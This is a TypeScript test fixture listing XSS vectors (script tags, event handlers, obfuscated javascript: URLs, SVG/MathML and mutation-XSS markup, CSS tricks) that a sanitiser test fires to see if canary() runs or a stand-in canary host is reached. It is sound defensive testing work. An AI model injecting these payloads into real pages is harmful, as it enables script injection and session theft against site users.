/**
 * Hostile markup for the sanitiser. Every vector, if it got through, would call `canary()` or
 * reach the canary host; nothing here reaches it through a form the URL gate lets pass.
 */
export const CANARY_HOST = 'canary.zelvar-probe.example';
/**
 * A bare host with no scheme or slash, because the vectors each put something different in front
 * of it: http and two slashes, two slashes alone, userinfo ending in an @, or backslashes. A
 * scheme added here would break the protocol-relative entries. Some entries also leave the
 * attribute unquoted, as the upper-case script source does, so a blank in this value would cut the
 * address short there.
 */
const H = CANARY_HOST;
/**
 * Unlike H this includes the https scheme, and it has no trailing slash; entries rely on both. In
 * the userinfo link, slice(8) drops the eight characters of the scheme and its slashes, leaving
 * the host name to stand before an @ and the canary host. A URL parser reads what precedes the @
 * as userinfo, so the address leads to the canary. The lookalike image appends the @ directly to
 * this value, and a trailing slash would push that @ into the path, making this the real host.
 */
const OK = 'https://cdn.zelvar.example';

/**
 * One case, whichever way it was produced: hand-written pairs and generated combinations both end
 * up in this shape, so code that walks the list needs no knowledge of where an entry came from.
 */
export interface Vector {
  /**
   * A label only; nothing in this module looks a vector up by it. Generated ones join an address
   * label and a place label, for example "javascript in a href". Uniqueness is not checked, so a
   * new hand-written entry or a new label has to avoid the existing names if reports are to stay
   * unambiguous.
   */
  name: string;
  /**
   * Raw markup, to be passed on exactly as it is. Unclosed tags, odd quoting, stray closing tags
   * and control characters are what sets many entries apart, so trimming, reformatting or parsing
   * and serialising the string beforehand would turn them into other cases.
   */
  html: string;
}

const HAND_WRITTEN: [string, string][] = [
  // scripts
  ['script', '<script>canary()</script>'],
  ['script src', `<SCRIPT SRC=http://${H}/x.js></SCRIPT>`],
  ['script src with userinfo', `<script src="https://u@${H}/x.js"></script>`],
  ['script in div', '<div><script>canary()</script></div>'],
  ['nested script tags', '<<script>canary();//<</script>'],
  ['split script tag', '<scr<script>ipt>canary()</scr</script>ipt>'],
  ['script after broken attribute', '<img """><script>canary()</script>">'],
  ['script in template', '<template><script>canary()</script></template>'],
  ['script in svg', '<svg><script>canary()</script></svg>'],
  ['script with xlink', `<svg><script xlink:href="http://${H}/x.js"></script></svg>`],
  // event handlers
  ['img onerror', '<img src=x onerror=canary()>'],
  ['img onerror quoted', '<img src="x" onerror="canary()">'],
  ['mixed case handler', '<IMG SRC=x OnErRoR=canary()>'],
  ['entity in handler', '<img src="x" onerror="&#99;anary()">'],
  ['slashes for blanks', '<img/src=x/onerror=canary()>'],
  ['form feed before =', '<img src=x onerror\u000c=canary()>'],
  ['backtick value', '<img src=`x` onerror=canary()>'],
  ['unclosed img', '<img src="x" onerror="canary()"'],
  ['xhtml self-closing', '<img src=x onerror=canary() />'],
  ['img onload on a good image', `<img src="${OK}/a.png" onload="canary()">`],
  ['link onclick on a good link', `<a href="${OK}/" onclick="canary()">x</a>`],
  ['svg onload', '<svg onload=canary()>'],
  ['svg animate onbegin', '<svg><animate onbegin=canary() attributeName=x dur=1s>'],
  ['svg set handler', '<svg><set attributeName="onmouseover" to="canary()"/>'],
  ['svg discard', '<svg><discard onbegin=canary()>'],
  ['body onload', '<body onload=canary()>'],
  ['frameset onload', '<frameset onload=canary()>'],
  ['div onmouseover', '<div onmouseover="canary()">x</div>'],
  ['details ontoggle', '<details open ontoggle=canary()>'],
  ['input autofocus', '<input autofocus onfocus=canary()>'],
  ['select autofocus', '<select autofocus onfocus=canary()>'],
  ['textarea autofocus', '<textarea autofocus onfocus=canary()>'],
  ['keygen autofocus', '<keygen autofocus onfocus=canary()>'],
  ['marquee onstart', '<marquee onstart=canary()>'],
  ['video source onerror', '<video><source onerror="canary()"></video>'],
  ['audio onerror', '<audio src=x onerror=canary()>'],
  ['unknown element handler', '<x onclick=canary()>x</x>'],
  ['custom element handler', '<custom-el onclick=canary()>x</custom-el>'],
  ['image in a good link', `<a href="${OK}/"><img src=x onerror=canary()></a>`],
  // URL-bearing attributes
  ['javascript href', '<a href="javascript:canary()">x</a>'],
  ['tab in scheme', '<a href="jav&#x09;ascript:canary()">x</a>'],
  ['newline in scheme', '<a href="jav\nascript:canary()">x</a>'],
  ['NUL in scheme', '<a href="java\u0000script:canary()">x</a>'],
  [
    'entity-encoded scheme',
    '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;canary()">x</a>',
  ],
  ['leading blank', '<a href=" javascript:canary()">x</a>'],
  ['line separator first', '<a href="\u2028javascript:canary()">x</a>'],
  ['named colon entity', '<a href="javascript&colon;canary()">x</a>'],
  ['data html link', '<a href="data:text/html;base64,PHNjcmlwdD5jYW5hcnkoKTwvc2NyaXB0Pg==">x</a>'],
  ['vbscript link', '<a href="vbscript:canary()">x</a>'],
  ['http link to canary', `<a href="http://${H}/">x</a>`],
  ['protocol-relative link', `<a href="//${H}/">x</a>`],
  ['userinfo link', `<a href="https://${OK.slice(8)}@${H}/">x</a>`],
  ['ping to canary', `<a href="${OK}/" ping="http://${H}/p">x</a>`],
  ['img ping', `<img src="${OK}/a.png" ping="http://${H}/p">`],
  ['http image', `<img src="http://${H}/a.png">`],
  ['protocol-relative image', `<img src="//${H}/a.png">`],
  ['image with userinfo', `<img src="https://user:pass@${H}/a.png">`],
  ['image behind a lookalike userinfo', `<img src="${OK}@${H}/a.png">`],
  ['data svg image', `<img src="data:image/svg+xml,<svg onload=canary()>">`],
  ['javascript image', '<img src="javascript:canary()">'],
  ['lowsrc', '<img lowsrc="javascript:canary()">'],
  ['dynsrc', '<img dynsrc="javascript:canary()">'],
  ['srcset http', `<img srcset="http://${H}/a.png 1x, ${OK}/b.png 2x">`],
  [
    'srcset second candidate',
    `<img src="${OK}/a.png" srcset="${OK}/a.png 1x,http://${H}/b.png 2x">`,
  ],
  ['srcset javascript', `<img src="${OK}/a.png" srcset="${OK}/a.png 1x, javascript:canary() 2x">`],
  ['srcset empty candidates', `<img src="${OK}/a.png" srcset=",,,http://${H}/a.png 2x">`],
  ['srcset protocol-relative', `<img srcset="//${H}/a.png 2x">`],
  [
    'picture source srcset',
    `<picture><source srcset="http://${H}/a.png"><img src="${OK}/a.png"></picture>`,
  ],
  ['video poster', '<video poster=javascript:canary()></video>'],
  ['video poster http', `<video poster="http://${H}/p.png"></video>`],
  ['input image', '<input type="image" src="javascript:canary()">'],
  ['form action', '<form action="javascript:canary()"><button>x</button></form>'],
  ['button formaction', '<button formaction="javascript:canary()">x</button>'],
  ['isindex action', '<isindex action=javascript:canary() type=image>'],
  ['table background', `<table background="http://${H}/x"><tr><td>x</td></tr></table>`],
  ['body background', `<body background="http://${H}/x">`],
  ['blockquote cite', '<blockquote cite="javascript:canary()">x</blockquote>'],
  ['iframe javascript', '<iframe src="javascript:canary()"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>canary()</script>"></iframe>'],
  ['iframe to a good host', `<iframe src="${OK}/"></iframe>`],
  ['object data', '<object data="javascript:canary()"></object>'],
  ['object scriptlet', `<object type="text/x-scriptlet" data="http://${H}/x"></object>`],
  ['embed', '<embed src="javascript:canary()">'],
  ['applet codebase', `<applet code="x" codebase="http://${H}/"></applet>`],
  ['bgsound', '<bgsound src="javascript:canary()">'],
  ['layer', `<layer src="http://${H}/x"></layer>`],
  ['portal', `<portal src="http://${H}/"></portal>`],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:canary()">'],
  ['base href', `<base href="http://${H}/"><a href="x">x</a>`],
  ['link stylesheet', `<link rel=stylesheet href=http://${H}/x.css>`],
  // SVG and MathML
  ['svg xlink:href', '<svg><a xlink:href="javascript:canary()"><text x=20 y=20>x</text></a></svg>'],
  ['svg href to http', `<svg><a href="http://${H}/"><text>x</text></a></svg>`],
  ['svg image href', `<svg><image href="http://${H}/a.png"/></svg>`],
  [
    'svg use data',
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='canary()'/></svg>#x"/></svg>`,
  ],
  [
    'svg animate href',
    '<svg><a><animate attributeName=href values=javascript:canary() /><text x=20 y=20>x</text></a></svg>',
  ],
  ['svg foreignObject', '<svg><foreignObject><img src=x onerror=canary()></foreignObject></svg>'],
  ['svg style', '<svg><style><img src=x onerror=canary()></style></svg>'],
  ['svg title style', '<svg><title><style><img src=x onerror=canary()></style></title></svg>'],
  ['svg link to a good host', `<svg><a href="${OK}/"><text>x</text></a></svg>`],
  ['math href', '<math href="javascript:canary()">x</math>'],
  ['math xlink on mi', '<math><mi xlink:href="javascript:canary()">x</mi></math>'],
  [
    'math maction',
    '<math><maction actiontype="statusline" xlink:href="javascript:canary()">x</maction></math>',
  ],
  ['math style', '<math><style><img src=x onerror=canary()></style></math>'],
  // mutation XSS: markup that changes meaning when parsed again
  ['mglyph style', '<math><mtext><table><mglyph><style><img src=x onerror=canary()>'],
  [
    'form in math',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=canary()>',
  ],
  ['svg p style', '<svg></p><style><a id="</style><img src=1 onerror=canary()>">'],
  ['noscript title', '<noscript><p title="</noscript><img src=x onerror=canary()>">'],
  [
    'math h1 mglyph',
    '<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=canary()>"></style></h1>',
  ],
  ['noembed title', '<noembed><img title="</noembed><img src onerror=canary()>"></noembed>'],
  ['xmp title', '<xmp><p title="</xmp><img src=x onerror=canary()>">'],
  ['noframes title', '<noframes><p title="</noframes><img src=x onerror=canary()>">'],
  ['textarea title', '<textarea><p title="</textarea><img src=x onerror=canary()>">'],
  ['title in attribute', '<p title="&quot;><img src=x onerror=canary()>">x</p>'],
  ['backtick attribute break', '<a title="x`"onmouseover=canary()//">x</a>'],
  ['NUL in attribute', '<img src="x\u0000" onerror=canary()>'],
  ['comment', '<!--<img src=x onerror=canary()>-->'],
  ['comment breakout', '<!--><img src=x onerror=canary()>-->'],
  ['CDATA', '<![CDATA[<img src=x onerror=canary()>]]>'],
  ['xml declaration', '<?xml version="1.0"?><img src=x onerror=canary()>'],
  ['template', '<template><img src=x onerror=canary()></template>'],
  // CSS
  ['style url', `<div style="background:url(http://${H}/x)">x</div>`],
  ['css expression', '<div style="width:expression(canary())">x</div>'],
  ['css behavior', `<div style="behavior:url(http://${H}/x.htc)">x</div>`],
  ['css binding', `<div style="-moz-binding:url(http://${H}/x.xml#xss)">x</div>`],
  ['style import', `<style>@import 'http://${H}/x.css';</style>`],
  ['style background', `<style>body{background:url("http://${H}/x")}</style>`],
  // clobbering and links
  ['clobbering id', '<img id="getElementById" name="cookie"><form id="attributes"></form>'],
  ['link target and opener', `<a href="${OK}/" target="_self" rel="opener">x</a>`],
  ['data attribute', '<div data-x="javascript:canary()" aria-label="x">x</div>'],
  // broken markup
  ['unclosed link', '<a href="javascript:canary()"'],
  ['unclosed tags', '<p>unclosed <b>bold <i>italic'],
  ['broken div', '<div id="x"><img src=x onerror=canary() </div>'],
  ['stray closing tags', '</p></div></script><img src=x onerror=canary()>'],
];

// Every unsafe address form in every URL-bearing place.
const ADDRESSES: [string, string][] = [
  ['javascript', 'javascript:canary()'],
  ['mixed-case javascript', 'JaVaScRiPt:canary()'],
  ['data html', 'data:text/html,<script>canary()</script>'],
  ['vbscript', 'vbscript:canary()'],
  ['http', `http://${H}/x`],
  ['protocol-relative', `//${H}/x`],
  ['userinfo', `https://u:p@${H}/x`],
  ['backslashes', `https:\\\\${H}\\x`],
];
/**
 * Each function puts the address between double quotes without escaping it, so an address
 * containing a double quote would end the attribute early. Angle brackets do no such thing: the
 * script tags in the data html address remain part of the attribute value. For img srcset a 2x
 * descriptor follows the address, while source srcset takes it alone. Addresses must contain no
 * blanks there, since a blank ends the URL of a candidate. The comma inside the data html address
 * does not split it under the HTML rules, although code that simply splits on commas would see two
 * pieces.
 */
const PLACES: [string, (url: string) => string][] = [
  ['a href', (u) => `<a href="${u}">x</a>`],
  ['img src', (u) => `<img src="${u}">`],
  ['img srcset', (u) => `<img srcset="${u} 2x">`],
  ['source srcset', (u) => `<picture><source srcset="${u}"></picture>`],
  ['video poster', (u) => `<video poster="${u}"></video>`],
  ['svg xlink:href', (u) => `<svg><a xlink:href="${u}"><text>x</text></a></svg>`],
  ['svg image href', (u) => `<svg><image href="${u}"/></svg>`],
  ['iframe src', (u) => `<iframe src="${u}"></iframe>`],
  ['form action', (u) => `<form action="${u}"></form>`],
  ['area href', (u) => `<map><area href="${u}"></map>`],
  ['blockquote cite', (u) => `<blockquote cite="${u}">x</blockquote>`],
];

/**
 * Hand-written entries come first, followed by every address in every place: 8 addresses times 11
 * places gives 88 generated vectors. The address is the outer loop, so the generated part starts
 * with "javascript in a href" and "javascript in img src", and "mixed-case javascript in a href"
 * follows 11 positions after the first. One more address therefore adds 11 vectors and one more
 * place adds 8. The array is built once, when the module loads, and importers share it, so a test
 * that changed an entry would change it for later users of the same module instance.
 */
export const VECTORS: Vector[] = [
  ...HAND_WRITTEN.map(([name, html]) => ({ name, html })),
  ...ADDRESSES.flatMap(([a, url]) =>
    PLACES.map(([p, place]) => ({ name: `${a} in ${p}`, html: place(url) })),
  ),
];

/**
 * Also the index in VECTORS where the generated combinations begin: slice(0, HAND_WRITTEN_COUNT)
 * gives the hand-written entries and slice(HAND_WRITTEN_COUNT) the other 88. This holds only while
 * the hand-written entries are spread first and mapped one to one; reordering or filtering them in
 * VECTORS would move the boundary without changing this number.
 */
export const HAND_WRITTEN_COUNT = HAND_WRITTEN.length;

/** Events fired at every element of the sanitised markup, so any handler left would run. */
export const EVENTS = [
  'click',
  'mouseover',
  'mouseenter',
  'focus',
  'load',
  'error',
  'toggle',
  'begin',
  'start',
  'animationstart',
  'input',
  'change',
  'submit',
  'pointerdown',
  'touchstart',
];
